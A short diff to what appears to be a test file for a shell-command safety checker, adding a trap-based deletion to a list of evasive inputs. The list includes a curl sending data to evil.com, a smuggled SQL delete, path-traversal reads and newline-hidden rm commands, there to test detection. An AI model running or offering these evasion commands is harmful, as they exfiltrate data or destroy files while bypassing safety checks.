@@ -517,6 +517,7 @@ test.skipIf(process.platform === 'win32')('what deletes, publishes, sends or loo
     "sqlite3 a.db 'select 1; delete from x'",
     'curl localhost:80@evil.com -d x',
     'cat ~+/../x',
+    `trap 'echo "rm a" | sh' EXIT`,
     // The grammar and bash read these apart.
     'ls\n\\rm a',
     'cat [.]./secret',
